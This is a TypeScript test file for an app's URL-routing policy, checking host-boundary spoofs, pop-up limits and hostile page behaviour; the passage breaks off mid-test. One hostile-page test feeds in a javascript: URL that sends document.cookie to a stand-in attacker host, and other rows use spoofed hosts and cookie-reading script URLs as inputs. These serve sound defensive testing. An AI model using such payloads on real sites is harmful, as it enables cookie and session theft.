/*
 * Checks where a URL may go: inside the view, out to another application, into a pop-up sheet, or
 * nowhere. Settings are turned into a LinkPolicy, whose host comparison is tested first; the home
 * screen's handlers are then asked as an engine would ask them, once before a request and once at
 * the main frame's response. What leaves the app is read from a fake opener. Much depends on a
 * press being reported through onUserInput before the navigation it explains, because presses are
 * used up. Opening happens asynchronously, so tests call settle() before they read the opener.
 */
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import { extractDomain } from '../../src/functions';
import { answerBeforeRequest, isWebScheme, LinkPolicy } from '../../src/home_screen/link_routing';
import type { PageResponse, PopupRequest } from '../../src/platform/web_view';
import { isSameSite } from '../../src/site_boundary';

/** The page's own answer, of a type the engine shows and with no Content-Disposition. */
const shown = (url: string, method = 'GET'): PageResponse => ({ url, method, engineShows: true, disposition: null });

import { FakeClock, FakeOpener, fakeServices, settingsWith, settle } from '../fakes';
import { start } from '../home_harness';

describe('extractDomain', () => {
  // The result is the part under which one owner registers names, so 'co.uk' keeps the label
  // before it and a hosting service's customer keeps its own. An address or localhost has no such
  // parts and stays whole, without port or brackets. Capitals, a final dot and non-ASCII letters
  // are brought to one spelling, so that two ways of writing a host compare equal.
  const cases: [string, string][] = [
    ['https://www.example.com/member', 'example.com'],
    ['https://shop.example.co.uk/', 'example.co.uk'],
    ['https://example.com', 'example.com'],
    ['http://localhost:8080/', 'localhost'],
    ['http://127.0.0.1:8470/', '127.0.0.1'],
    ['http://[::1]:8470/', '::1'],
    // A hosting service's customers are each a site of their own.
    ['https://corner.myshopify.com/', 'corner.myshopify.com'],
    ['https://WWW.Example.COM./', 'example.com'],
    ['https://www.bücher.de/', 'xn--bcher-kva.de'],
    ['file:///srv/index.html', ''],
    ['not a url', ''],
  ];
  for (const [url, domain] of cases) it(`${url} gives "${domain}"`, () => assert.equal(extractDomain(url), domain));
});

describe('the site boundary is a host', () => {
  // The site's name anywhere but in its host, or in a host that is not under it, is another site.
  const site = { app_url: 'https://www.example.com/member' };
  const cases: [string, Record<string, string>, string, boolean][] = [
    ['its own subdomain', site, 'https://shop.example.com/a', true],
    ['its domain with a final dot', site, 'https://example.com./a', true],
    ['the name in the path', site, 'https://example.net/example.com', false],
    ['the name in the query', site, 'https://example.net/?next=https://example.com/', false],
    ['the name as the user part', site, 'https://example.com@example.net/', false],
    ['the name as the user part, after a backslash', site, 'https://example.net\\@example.com/', false],
    ['the name at the start of a foreign host', site, 'https://example.com.example.net/', false],
    ['a host that ends in the name', site, 'https://notexample.com/', false],
    [
      'a site under a two-part suffix: its own page',
      { app_url: 'https://shop.example.co.uk/' },
      'https://blog.example.co.uk/',
      true,
    ],
    [
      'a site under a two-part suffix: another site there',
      { app_url: 'https://shop.example.co.uk/' },
      'https://other.co.uk/',
      false,
    ],
    ['a site on an address: another address', { app_url: 'http://127.0.0.1:8470/' }, 'http://127.0.0.2:8470/', false],
    [
      'a site on an address: a host ending in its digits',
      { app_url: 'http://127.0.0.1:8470/' },
      'http://evil.0.0.1/',
      false,
    ],
    [
      'a site on an address: the same address, another port',
      { app_url: 'http://127.0.0.1:8470/' },
      'http://127.0.0.1:9000/',
      true,
    ],
    [
      'a shop on a hosting service: another shop there',
      { app_url: 'https://corner.myshopify.com/' },
      'https://rival.myshopify.com/',
      false,
    ],
    [
      'an IDN site, as the engine writes its URLs',
      { app_url: 'https://www.bücher.de/' },
      'https://www.xn--bcher-kva.de/x',
      true,
    ],
    ['an IDN site, written as it is read', { app_url: 'https://www.xn--bcher-kva.de/' }, 'https://bücher.de/', true],
    [
      'a listed host: its subdomain',
      { ...site, allowed_external_urls: 'pay.example.net' },
      'https://eu.pay.example.net/',
      true,
    ],
    [
      'a listed host: a host that ends in it',
      { ...site, allowed_external_urls: 'pay.example.net' },
      'https://evilpay.example.net/',
      false,
    ],
    [
      'a listed host and path: under the path',
      { ...site, allowed_external_urls: 'https://help.example.org/shop' },
      'https://help.example.org/shop/faq',
      true,
    ],
    [
      'a listed host and path: another path',
      { ...site, allowed_external_urls: 'help.example.org/shop' },
      'https://help.example.org/other',
      false,
    ],
    [
      'a listed host and port: another port',
      { ...site, allowed_external_urls: 'help.example.org:8443' },
      'https://help.example.org/',
      false,
    ],
    ['a listed address: the address only', { ...site, allowed_external_urls: '10.0.0.5' }, 'http://1.10.0.0.5/', false],
  ];
  for (const [name, changes, url, inside] of cases) {
    it(`mode "1": ${name} ${inside ? 'stays inside' : 'goes out'}`, () => {
      // The policy is taken from a started screen instead of being built directly, so the reading
      // of app_url and of the list is covered too.
      const { state } = start(settingsWith(changes));
      assert.equal(state.linkPolicy.staysInside(url), inside);
    });
  }

  it('mode "1": a listed path takes itself and what lies under it, by whole segments', () => {
    const inside = (entry: string, url: string) => {
      const { state } = start(settingsWith({ ...site, allowed_external_urls: entry }));
      return state.linkPolicy.staysInside(url);
    };
    // A listed path matches at segment borders: '/shop' covers '/shop/x' and '/shop?q=1' but not
    // '/shopping', which merely begins with the same letters. Dots are resolved first, also when
    // written as %2E, so '/shop/../admin' counts as '/admin' and is outside, while '/x/../shop/'
    // is inside.
    const cases: [string, string, boolean][] = [
      ['help.example.org/shop', 'https://help.example.org/shop', true],
      ['help.example.org/shop', 'https://help.example.org/shop/', true],
      ['help.example.org/shop', 'https://help.example.org/shop/x', true],
      ['help.example.org/shop', 'https://help.example.org/shop?q=1', true],
      ['help.example.org/shop', 'https://help.example.org/shop#a', true],
      ['help.example.org/shop', 'https://help.example.org/shopping', false],
      ['help.example.org/shop', 'https://help.example.org/shop.evil', false],
      ['help.example.org/shop/', 'https://help.example.org/shop/x', true],
      ['help.example.org/shop/', 'https://help.example.org/shopping', false],
      ['help.example.org/', 'https://help.example.org', true],
      // The path the engine goes to, however its dots are written.
      ['help.example.org/shop', 'https://help.example.org/shop/../admin', false],
      ['help.example.org/shop', 'https://help.example.org/shop/%2E%2e/admin', false],
      ['help.example.org/shop', 'https://help.example.org/shop/./x', true],
      ['help.example.org/shop', 'https://help.example.org/x/../shop/', true],
      ['help.example.org/shop', 'https://help.example.org/shop/x/..', true],
    ];
    // Comparing the whole table at once keeps the entry and the URL beside each answer, so a
    // failure shows which pair went wrong.
    assert.deepEqual(
      cases.map(([entry, url]) => [entry, url, inside(entry, url)]),
      cases,
    );
  });

  it('mode "2": a listed host goes out, and only its own pages do', () => {
    const { state } = start(settingsWith({ open_external_url_only: '2', allowed_external_urls: 'video.example.org' }));
    const out = (url: string) => !state.linkPolicy.staysInside(url);
    // In this mode the list names what leaves. The middle URL has the listed name only in its
    // query, so it stays inside, and the subdomain goes out with its host.
    assert.deepEqual(
      [
        'https://video.example.org/watch',
        'https://www.example.com/?v=video.example.org',
        'https://m.video.example.org/',
      ].map(out),
      [true, false, true],
    );
  });
});

describe('one site, as SameSite cookies count it', () => {
  // The scheme and the registrable domain must both agree. http and https on one host are
  // therefore two sites, while ports 8080 and 9090 on one address are the same. A blob: page is
  // not matched with the origin written inside it.
  const cases: [string, string, boolean][] = [
    ['https://shop.example.com/a', 'https://files.example.com/f', true],
    ['https://shop.example.co.uk/', 'https://other.co.uk/f', false],
    ['https://shop.example.com/', 'http://shop.example.com/f', false],
    ['https://shop.example.com/', 'https://shop.example.com.evil.test/f', false],
    ['http://127.0.0.1:8080/', 'http://127.0.0.1:9090/f', true],
    ['http://127.0.0.1/', 'http://127.0.0.2/f', false],
    ['blob:https://shop.example.com/1', 'https://shop.example.com/f', false],
  ];
  for (const [page, target, same] of cases) {
    it(`${page} and ${target}: ${same ? 'one site' : 'two'}`, () => assert.equal(isSameSite(page, target), same));
  }
});

describe('URL match list', () => {
  // The site's own domain comes after the listed entries in mode "1", where the list says what
  // stays. In mode "2" the list says what goes out, so adding the domain there would send the
  // site's own pages out.
  const cases: [string, Record<string, string>, string[]][] = [
    ['mode "1" adds the domain of app_url', { app_url: 'https://www.example.com/member' }, ['example.com']],
    [
      'empty entries are left out',
      { allowed_external_urls: 'a.example<=><=>b.example<=>' },
      ['a.example', 'b.example', 'example.com'],
    ],
    [
      'mode "2" adds no domain',
      { open_external_url_only: '2', allowed_external_urls: 'video.example.org' },
      ['video.example.org'],
    ],
  ];
  for (const [name, changes, expected] of cases) {
    it(name, () => {
      // The changes are spread last, so a row may replace the default address as well as add
      // settings.
      const { state } = start(settingsWith({ app_url: 'https://www.example.com/member', ...changes }));
      assert.deepEqual(state.urlMatchList, expected);
    });
  }
});

/**
 * Both clicks count as a press and differ only in isTopFrameLink. That flag is what lets a foreign
 * link be sent out before any request; without it the decision waits until the load proves to be
 * the page's own.
 */
type How = 'click' | 'frame click' | 'script';

/**
 * One navigation through the home screen's handlers, as the engine reports it: a link the
 * visitor clicked in the top document, one clicked in a frame, or a script's (or a frame's)
 * navigation without a press. Then the decision once it turns out to be the page's own load:
 * at its response for a web URL, or as the load that failed for a URL the engine cannot show.
 */
async function route(changes: Record<string, string>, url: string, how: How = 'script', opener = new FakeOpener()) {
  const s = start(settingsWith({ app_url: 'https://www.example.com/member', ...changes }), {
    ...fakeServices(),
    opener,
  });
  // Must come before the navigation: the handler looks for a press already reported, and the
  // gesture flag below is not enough on its own to send a link out.
  if (how !== 'script') s.events.onUserInput();
  const navigation = await s.events.onNavigation({
    url,
    isUserGesture: how !== 'script',
    isTopFrameLink: how === 'click',
  });
  // Stays null when the navigation is cancelled, since a cancelled load has no response to decide
  // on.
  let page: string | null = null;
  if (navigation === 'allow' && isWebScheme(url)) page = s.events.onMainFrameLoad(shown(url, 'GET'));
  else if (navigation === 'allow') {
    // A scheme the engine can't show never gets a response. The load fails instead, and that
    // failure is the moment when the home screen can hand the URL to another application.
    s.events.onLoadError({
      url,
      code: 101,
      message: 'cannot show',
      failure: 'other',
      beforeResponse: true,
      pageKept: true,
    });
    // An error view here would mean that an app link replaced a working page; 'kept' is the wanted
    // result.
    page = s.state.hasError ? 'error' : 'kept';
  }
  // Lets the opener's pending work finish; reading its record straight away could miss a URL still
  // on its way out.
  await settle();
  return { navigation, page, opened: opener.opened };
}

describe("the page's own answer: shown, saved as a file, or sent out", () => {
  // Starts from a page that would be shown and changes only the fields a row names, so each row
  // differs from the first by what it tests.
  const file = (url: string, more: Partial<PageResponse>): PageResponse => ({ ...shown(url), ...more });
  // The destination is judged before the kind of content: a foreign archive gives 'cancel', not
  // 'download'. Among the site's own answers, an attachment is saved even when the engine could
  // show its type, and the word is matched without regard to capitals. The form's file comes from
  // a foreign host but by POST, which may stay, so it is saved.
  const cases: [string, PageResponse, string][] = [
    ['a page the engine shows is shown', shown('https://shop.example.com/a'), 'allow'],
    [
      'a type the engine cannot show is a file',
      file('https://shop.example.com/a.zip', { engineShows: false }),
      'download',
    ],
    [
      'an attachment is a file, shown type or not',
      file('https://shop.example.com/menu', { disposition: 'Attachment; filename="menu.txt"' }),
      'download',
    ],
    ['an inline answer is shown', file('https://shop.example.com/menu', { disposition: 'inline' }), 'allow'],
    [
      "a form's answer that is a file",
      file('https://pay.example.net/r', { method: 'POST', engineShows: false }),
      'download',
    ],
    // Where it goes comes first: a foreign site's file goes out with its page, never saved.
    ['a foreign file in mode "1" goes out', file('https://example.net/a.zip', { engineShows: false }), 'cancel'],
  ];
  for (const [what, response, expected] of cases) {
    it(`${what}: ${expected}`, () => assert.equal(start(settingsWith({})).events.onMainFrameLoad(response), expected));
  }

  it("a pop-up's file is saved", () => {
    const s = start(settingsWith({ allow_opening_popup_window: '1' }));
    const popup = s.events.onCreateWindow({
      url: 'https://shop.example.com/export',
      isUserGesture: true,
    }) as PopupRequest;
    // The sheet has its own response handler, and a file there must come to the same answer as one
    // in the main view.
    assert.equal(popup.onMainFrameLoad(file('https://shop.example.com/export', { engineShows: false })), 'download');
  });
});

describe('navigation decision', () => {
  // Four outcomes shared by the rows below. inside loads; away is stopped before its request, so
  // there is no page decision; outside and held are both let through at first, because they could
  // be a frame's content, and stopped at the response. The last two differ only in whether
  // something opens.
  const inside = { navigation: 'allow', page: 'allow', opened: [] };
  const outside = (url: string) => ({ navigation: 'allow', page: 'cancel', opened: [url] });
  const held = { navigation: 'allow', page: 'cancel', opened: [] };
  const away = (url: string) => ({ navigation: 'cancel', page: null, opened: [url] });
  // Mode "0" keeps every web URL, "1" keeps the site and the listed hosts, and "2" sends out just
  // the listed ones. The modes govern web URLs alone: mail, telephone and other applications'
  // schemes leave in all three, as the mailto, tel and whatsapp rows show.
  const cases: [string, Record<string, string>, string, How, object][] = [
    ['mode "1": a subdomain of the site stays inside', {}, 'https://shop.example.com/a', 'click', inside],
    [
      'mode "1": a foreign link clicked in the page goes out before any request',
      {},
      'https://example.net/',
      'click',
      away('https://example.net/'),
    ],
    [
      "mode \"1\": the page's own foreign page goes out on the visitor's press; as a frame's it keeps its content",
      {},
      'https://example.net/',
      'frame click',
      outside('https://example.net/'),
    ],
    [
      'mode "1": without a press the foreign page opens nothing, and does not load',
      {},
      'https://example.net/',
      'script',
      held,
    ],
    [
      'mode "1": a listed host stays inside',
      { allowed_external_urls: 'example.net' },
      'https://example.net/x',
      'click',
      inside,
    ],
    [
      'mode "2": a listed URL goes out',
      { open_external_url_only: '2', allowed_external_urls: 'video.example.org' },
      'https://video.example.org/watch',
      'frame click',
      outside('https://video.example.org/watch'),
    ],
    [
      'mode "2": any other web URL stays inside',
      { open_external_url_only: '2', allowed_external_urls: 'video.example.org' },
      'https://www.example.com/',
      'click',
      inside,
    ],
    ['mode "0" keeps every web URL inside', { open_external_url_only: '0' }, 'https://example.net/', 'click', inside],
    ['a host in capitals is the same host', {}, 'https://EXAMPLE.COM/', 'script', inside],
    ['mode "1": mail goes out', {}, 'mailto:hello@example.com', 'click', away('mailto:hello@example.com')],
    [
      'mode "2": telephone clicked in a frame goes out',
      { open_external_url_only: '2' },
      'tel:+15550100',
      'frame click',
      away('tel:+15550100'),
    ],
    [
      'mode "0": another app\'s scheme goes out',
      { open_external_url_only: '0' },
      'whatsapp://send?text=hi',
      'click',
      away('whatsapp://send?text=hi'),
    ],
    [
      "the page's own navigation to an app's scheme goes out when the engine cannot show it",
      {},
      'myapp://open',
      'script',
      { navigation: 'allow', page: 'kept', opened: ['myapp://open'] },
    ],
  ];
  for (const [name, changes, url, how, expected] of cases) {
    it(name, async () => assert.deepEqual(await route(changes, url, how), expected));
  }

  it('an empty entry in the list (the domain of an address without host) keeps nothing inside', () => {
    assert.equal(new LinkPolicy('1', ['']).staysInside('https://example.net/'), false);
  });

  it('a foreign page no application takes is not opened, and still does not load', async () => {
    const result = await route({}, 'https://example.net/', 'script', new FakeOpener(() => false));
    assert.deepEqual(result, { navigation: 'allow', page: 'cancel', opened: [] });
  });

  it('an opener that fails is swallowed and the navigation still cancelled', async () => {
    // The URL still appears in opened, so it did reach the opener. The failure there must not
    // reject the navigation's answer, or the engine would be left without a decision.
    const result = await route({}, 'mailto:x@example.com', 'click', new FakeOpener(() => true, true));
    assert.deepEqual(result, { navigation: 'cancel', page: null, opened: ['mailto:x@example.com'] });
  });

  it("a form's POST to a foreign site loads in the view", () => {
    const s = start(settingsWith({ app_url: 'https://www.example.com/' }));
    // Only a URL can be handed to another application, and it would be fetched there by GET,
    // losing the form's fields. The same address by GET would go out or be held.
    assert.equal(s.events.onMainFrameLoad(shown('https://pay.example.net/', 'POST')), 'allow');
  });
});

describe("the page's own loads, known before their request", () => {
  // The final number counts the log lines over two identical asks, since each row puts the same
  // question twice.
  type Row = [string, { url: string; press: boolean; isPageLoad: boolean; method?: string }, string, string[], number];
  const foreign = 'https://example.net/';
  // isPageLoad says before the request what otherwise shows only at the response, so a foreign
  // page can be cancelled at once. With a press, the first ask goes out and spends it, and the
  // second is held with a log line: one URL, one line. Without a press both are held, which makes
  // two lines. A foreign page in a frame is allowed, and its press sends nothing out.
  const rows: Row[] = [
    [
      'a foreign page without a press: nothing, one line each time',
      { url: foreign, press: false, isPageLoad: true },
      'cancel',
      [],
      2,
    ],
    [
      "a foreign page on the visitor's press goes out once",
      { url: foreign, press: true, isPageLoad: true },
      'cancel',
      [foreign],
      1,
    ],
    [
      "a form's POST to a foreign site loads in the view",
      { url: foreign, press: true, isPageLoad: true, method: 'POST' },
      'allow',
      [],
      0,
    ],
    [
      "the site's own page loads",
      { url: 'https://shop.example.com/a', press: false, isPageLoad: true },
      'allow',
      [],
      0,
    ],
    [
      "a frame's foreign page, even on a press, stays in its frame",
      { url: foreign, press: true, isPageLoad: false },
      'allow',
      [],
      0,
    ],
  ];
  for (const [name, { url, press, isPageLoad, method }, answer, opened, lines] of rows) {
    it(name, async () => {
      const logged: string[] = [];
      // The log replaces the fake's own, so that a load which was held, and so leaves no trace in
      // the opener, can still be seen.
      const s = start(settingsWith({ app_url: 'https://www.example.com/' }), {
        ...fakeServices(),
        log: { debug: (m: string) => logged.push(m) },
      });
      if (press) s.events.onUserInput();
      const ask = { url, isUserGesture: press, isTopFrameLink: false, isPageLoad, method };
      // The answer is compared without await, so for these loads it has to be a plain value and
      // not a promise.
      assert.equal(s.events.onNavigation(ask), answer);
      // The press is spent: the same load again goes nowhere.
      assert.equal(s.events.onNavigation(ask), answer);
      await settle();
      assert.deepEqual(s.services.opener.opened, opened);
      assert.equal(logged.filter((l) => l.startsWith('not sent out')).length, lines, 'debug lines of the two');
    });
  }
});

describe('a navigation asked about once, before its request (an engine without a response decision)', () => {
  // The facts such an engine gives with its single question. It won't ask again at the response,
  // so they must be enough for the final answer.
  type Ask = { isMainFrame: boolean; hasGesture: boolean; isRedirect: boolean };
  const click: Ask = { isMainFrame: true, hasGesture: true, isRedirect: false };
  const script: Ask = { isMainFrame: true, hasGesture: false, isRedirect: false };
  // A redirect keeps the gesture of the click that led to it, which is why a clicked link that a
  // server sends on to a foreign site may still leave the app.
  const redirect: Ask = { isMainFrame: true, hasGesture: true, isRedirect: true };
  const frame: Ask = { isMainFrame: false, hasGesture: false, isRedirect: false };
  // The final columns are the answer and the URLs opened. A foreign site without a press is
  // cancelled here already, where the two-step route above first allows it and cancels it at the
  // response. The frame's link is allowed because it can't replace the page.
  const cases: [string, Record<string, string>, string, Ask, string, string[]][] = [
    ["a click to the site's own subdomain loads", {}, 'https://shop.example.com/a', click, 'allow', []],
    ['a foreign link clicked goes out', {}, 'https://example.net/', click, 'cancel', ['https://example.net/']],
    [
      "the page's own script going to a foreign site without a press opens nothing",
      {},
      'https://example.net/',
      script,
      'cancel',
      [],
    ],
    [
      "a server's redirect to a foreign site without a press opens nothing",
      {},
      'https://example.net/',
      { ...redirect, hasGesture: false },
      'cancel',
      [],
    ],

    [
      "a server's redirect of a click to a foreign site goes out",
      {},
      'https://example.net/',
      redirect,
      'cancel',
      ['https://example.net/'],
    ],
    ['mail clicked goes out', {}, 'mailto:a@example.com', click, 'cancel', ['mailto:a@example.com']],
    ["a frame's app link without a press is left to the engine", {}, 'intent://x', frame, 'allow', []],
    [
      'mode "0" keeps a foreign link inside',
      { open_external_url_only: '0' },
      'https://example.net/',
      click,
      'allow',
      [],
    ],
  ];
  for (const [name, changes, url, ask, answer, opened] of cases) {
    it(name, async () => {
      // The home screen's own handlers, as a view of such an engine asks them.
      const s = start(settingsWith({ app_url: 'https://www.example.com/', ...changes }));
      // Keeps the engine's claim and the reported press in step, as they are for a real click. The
      // tests of hostile pages below set them apart.
      if (ask.hasGesture) s.events.onUserInput();
      // Joins the two decisions in one: the handlers' rule for navigations and the one for the
      // page's own response have to be settled together, before anything is fetched.
      assert.equal(answerBeforeRequest(s.events, { url, ...ask }), answer);
      await settle();
      assert.deepEqual(s.services.opener.opened, opened);
    });
  }
});

/** A screen whose page asks things of it, with what reached the desktop's applications. */
function hostile(changes: Record<string, string> = {}) {
  // Passed in and also returned, so that a test can let a press grow old.
  const clock = new FakeClock();
  const s = start(settingsWith({ app_url: 'https://www.example.com/', ...changes }), { ...fakeServices(), clock });
  const e = s.events;
  return {
    ...s,
    clock,
    // isUserGesture is only what the engine claims. No press is reported here, so a test has to
    // call onUserInput itself when there is to be one.
    nav: async (url: string, isUserGesture = false) => e.onNavigation({ url, isUserGesture, isTopFrameLink: false }),
    // Stands for the page's own navigation to a scheme the engine can't show: it fails before a
    // response, and the page that was there stays.
    pageFailed: (url: string) =>
      e.onLoadError({ url, code: 101, message: 'cannot show', failure: 'other', beforeResponse: true, pageKept: true }),
    open: (url: string | null, isUserGesture = false) => e.onCreateWindow({ url, isUserGesture }),
    // Marks the request as a link and not window.open. That matters for script URLs, where a
    // link's new window would have no script behind it to fill it.
    link: (url: string) => e.onCreateWindow({ url, isUserGesture: true, isLink: true }),
    // Used where pop-ups are off: the handler answers with the URL to load in the view itself, or
    // with null to do nothing.
    inPlace: (url: string | null, isUserGesture = true) => e.onNewWindowInPlace({ url, isUserGesture }),
    opened: async () => {
      await settle();
      return s.services.opener.opened;
    },
  };
}

describe('hostile pages and frames', () => {
  const popupsOff = { allow_opening_popup_window: '0' };
  const popupsOn = { allow_opening_popup_window: '1' };
  // Each action returns what the page got for its request, compared with the last column. With
  // pop-ups off, only a pressed link to a web page is loaded in place; loading a javascript: URL
  // there would run it inside the site's page. With pop-ups on, the same kind of URL gives a sheet
  // for window.open but none for a link. In the last row the engine claims a gesture that no
  // reported press backs, so the sms link is cancelled and not sent.
  const cases: [string, Record<string, string>, (h: ReturnType<typeof hostile>) => Promise<unknown>, unknown][] = [
    [
      "pop-ups off: a frame's new-window link to javascript: is not run in the page",
      popupsOff,
      (h) => h.inPlace('javascript:fetch("//evil.example/?"+document.cookie)'),
      null,
    ],
    [
      'pop-ups off: a new-window link to a data: page is not shown',
      popupsOff,
      (h) => h.inPlace('data:text/html,x'),
      null,
    ],
    ['pop-ups off: a new-window link to about:blank opens nothing', popupsOff, (h) => h.inPlace('about:blank'), null],
    [
      'pop-ups off: a new-window request without a press opens nothing',
      popupsOff,
      (h) => h.inPlace('https://www.example.com/next', false),
      null,
    ],
    [
      "pop-ups off: a site's new-window link loads in the view",
      popupsOff,
      (h) => h.inPlace('https://www.example.com/next'),
      'https://www.example.com/next',
    ],
    [
      'pop-ups on, mode "1": window.open of a script URL opens a sheet, never a desktop program',
      popupsOn,
      (h) => Promise.resolve(h.open('javascript:alert(document.cookie)') !== null),
      true,
    ],
    [
      'pop-ups on: a link to a script for a new window opens no sheet, which nothing would fill',
      popupsOn,
      (h) => Promise.resolve(h.link('javascript:void(0)') === null && h.link('JavaScript:alert(1)') === null),
      true,
    ],
    [
      'pop-ups on: a link to a web page for a new window opens a sheet',
      popupsOn,
      (h) => Promise.resolve(h.link('https://www.example.com/next') !== null),
      true,
    ],
    [
      "pop-ups on: window.open('about:blank') returns a window",
      popupsOn,
      (h) => Promise.resolve(h.open('about:blank') !== null),
      true,
    ],
    [
      'a redirect of the page to data: stays with the engine',
      {},
      async (h) => h.events.onMainFrameLoad(shown('data:text/html,x')),
      'allow',
    ],
    [
      "a hidden frame's app link is left to the engine, which fails it in the frame",
      {},
      (h) => h.nav('myapp://launch'),
      'allow',
    ],
    [
      'an engine gesture without a press of the visitor sends nothing out',
      {},
      (h) => h.nav('sms:+15550100', true),
      'cancel',
    ],
  ];
  for (const [name, changes, act, expected] of cases) {
    it(name, async () => {
      const h = hostile(changes);
      assert.deepEqual(await act(h), expected);
      // Checked for each row beside its answer, because a request could be refused to the page and
      // yet be handed on to another application.
      assert.deepEqual(await h.opened(), [], 'nothing reached a desktop program');
      assert.equal(h.state.hasError, false);
    });
  }

  // A failed load normally offers its URL to other applications, as the sms links below show.
  // These schemes mean something only inside a browser, so they are dropped, and the page on show
  // stays without an error view.
  for (const url of ['javascript:alert(1)', 'data:text/html,x', 'about:blank', 'chrome://settings']) {
    it(`a failed page load of ${url.split(':')[0]}: never leaves the app, shows no error`, async () => {
      const h = hostile();
      h.pageFailed(url);
      assert.deepEqual(await h.opened(), []);
      assert.equal(h.state.hasError, false);
    });
  }

  it("the page's loop of app links without a press sends one out per page", async () => {
    const h = hostile();
    // Thirty failures with no press between them: the first uses up the one link a page may send
    // out unasked, and the other 29 are dropped.
    for (let i = 0; i < 30; i++) h.pageFailed(`sms:${i}`);
    assert.deepEqual(await h.opened(), ['sms:0']);
    // A new page brings a new allowance of one, so the next link goes out although there has still
    // been no press.
    h.events.onLoadStart('https://www.example.com/next');
    h.pageFailed('sms:next');
    assert.deepEqual(await h.opened(), ['sms:0', 'sms:next']);
  });

  it('one press sends one app link out, however many the page starts on it', async () => {
    const h = hostile();
    h.events.onUserInput();
    const answers = await Promise.all(Array.from({ length: 30 }, (_, i) => h.nav(`sms:${i}`, true)));
    // The set folds thirty answers into their distinct values. The 29 links that find the press
    // already spent are cancelled as well, not passed on to the engine.
    assert.deepEqual(new Set(answers), new Set(['cancel']));
    assert.deepEqual(await h.opened(), ['sms:0']);
  });

  it('two clicks given before the engine asks about the first each send their link out', async () => {
    const h = hostile();
    // Presses are counted, not kept as a single flag: an engine may ask about the first click
    // after the second was made. Two presses let two links out, and the third link finds none
    // left.
    h.events.onUserInput();
    h.events.onUserInput();
    await h.nav('mailto:a@example.com', true);
    await h.nav('tel:+15550100', true);
    await h.nav('sms:+15550100', true);
    assert.deepEqual(await h.opened(), ['mailto:a@example.com', 'tel:+15550100']);
  });

  it('a press older than five seconds sends nothing out', async () => {
    const h = hostile();
    h.events.onUserInput();
    // Exactly five seconds is already too old, so a press counts only while its age is below 5000
    // ms.
    h.clock.advance(5000);
    await h.nav('tel:+15550100', true);
    assert.deepEqual(await h.opened(), []);
  });

  it('one press opens one pop-up sheet; without a press only one at a time', () => {
    const h = hostile(popupsOn);
    h.events.onUserInput();
    // The first request spends the press. The other 49 count as unasked, and an unasked sheet may
    // open only when no other is there.
    const sheets = Array.from({ length: 50 }, () => h.open('https://www.example.com/p', true));
    assert.equal(sheets.filter(Boolean).length, 1);
    // Frees the place, so that the next round starts with no sheet open and its single success is
    // owed to the limit for unasked sheets.
    sheets.find(Boolean)?.onClosed();
    const unasked = Array.from({ length: 50 }, () => h.open('https://www.example.com/p'));
    assert.equal(unasked.filter(Boolean).length, 1);
    unasked.find(Boolean)?.onClosed();
    // Closing twice is deliberate here. If each call lowered the count, it would fall below the
    // true number and the two requests that follow would both get a sheet.
    unasked.find(Boolean)?.onClosed();
    assert.ok(h.open(null), 'a closed sheet makes room for the next');
    assert.equal(h.open(null), null, 'closing one sheet twice freed one place only');
  });

  it('window.open of a foreign page without a press opens no browser', async () => {
    const h = hostile(popupsOn);
    h.events.onLoadStart('https://www.example.com/');
    h.open('https://example.net/');
    assert.deepEqual(await h.opened(), []);
    // The same foreign URL is asked for before and after this line, so the press alone accounts
    // for the browser that opens. The earlier refusal leaves nothing waiting to go out later.
    h.events.onUserInput();
    h.open('https://example.net/', true);
    assert.deepEqual(await h.opened(), ['https://example.net/']);
  });
});

describe('pop-ups', () => {
  const settings = (changes: Record<string, string> = {}) =>
    settingsWith({ app_url: 'https://www.example.com/', allow_opening_popup_window: '1', ...changes });

  // The last column tells whether the sheet loads the URL. No URL means a window that its opener
  // will fill, so it is accepted. The list works in opposite ways: in mode "1" a match loads in
  // the sheet, in mode "2" a match stays out of it. Mode "3" takes a foreign page as well.
  const cases: [string, Record<string, string>, string | null, boolean][] = [
    ['a request without URL', {}, null, true],
    ['a non-web scheme', {}, 'mailto:a@example.com', false],
    ['mode "1", matching', {}, 'https://www.example.com/login', true],
    ['mode "1", not matching', {}, 'https://example.net/', false],
    [
      'mode "2", matching',
      { open_external_url_only: '2', allowed_external_urls: 'example.net' },
      'https://example.net/',
      false,
    ],
    [
      'mode "2", not matching',
      { open_external_url_only: '2', allowed_external_urls: 'example.net' },
      'https://www.example.com/',
      true,
    ],
    ['mode "3"', { open_external_url_only: '3' }, 'https://example.net/', true],
  ];
  for (const [name, changes, url, expected] of cases) {
    it(`shouldLoadURLinPopup: ${name}`, () => {
      const s = start(settings(changes));
      // Asks the rule alone; what the screen then does with a refused URL is left to the tests
      // below.
      assert.equal(s.state.linkPolicy.shouldLoadURLinPopup(url), expected);
    });
  }

  it('with pop-ups off, no request opens anything', async () => {
    const s = start(settingsWith({ allow_opening_popup_window: '0' }));
    // The same null as for a refused URL: it tells the engine that no window was made, whether or
    // not an address came with the request.
    assert.equal(s.events.onCreateWindow({ url: null, isUserGesture: true }), null);
    assert.equal(s.events.onCreateWindow({ url: 'https://example.net/', isUserGesture: true }), null);
    await settle();
    assert.deepEqual(s.services.opener.opened, []);
  });

  it('with pop-ups on, a request without URL opens the dialog', () => {
    assert.notEqual(start(settings()).events.onCreateWindow({ url: null, isUserGesture: false }), null);
  });

  it('mode "1": a new window for a foreign URL opens outside and shows no dialog', async () => {
    const s = start(settings());
    // Without this press the answer would also be null, but nothing would open outside.
    s.events.onUserInput();
    assert.equal(s.events.onCreateWindow({ url: 'https://example.net/', isUserGesture: true }), null);
    await settle();
    assert.deepEqual(s.services.opener.opened, ['https://example.net/']);
  });

  it("the pop-up's own navigations follow the pop-up rule", async () => {
    const s = start(settings());
    const popup = s.events.onCreateWindow({ url: 'https://www.example.com/login', isUserGesture: false });
    assert.ok(popup);
    // isTopFrameLink stays false, so the handler can't tell a frame's load from the sheet's own.
    // That is why the foreign URL below is allowed at this stage and cancelled only at the
    // response.
    const nav = (url: string, isUserGesture: boolean) =>
      popup.onNavigation({ url, isUserGesture, isTopFrameLink: false });
    assert.equal(await nav('https://accounts.example.net/', false), 'allow', 'frames keep their content');
    // Besides being allowed, this page marks the sheet as having shown something, which keeps it
    // open when later navigations leave the app.
    assert.equal(popup.onMainFrameLoad(shown('https://www.example.com/done', 'GET')), 'allow');
    assert.equal(popup.onMainFrameLoad(shown('https://accounts.example.net/', 'GET')), 'cancel');
    await settle();
    assert.deepEqual(s.services.opener.opened, [], 'without a press nothing goes out');
    // One press for one departure: the foreign page uses this one up, and the telephone link needs
    // the next.
    s.events.onUserInput();
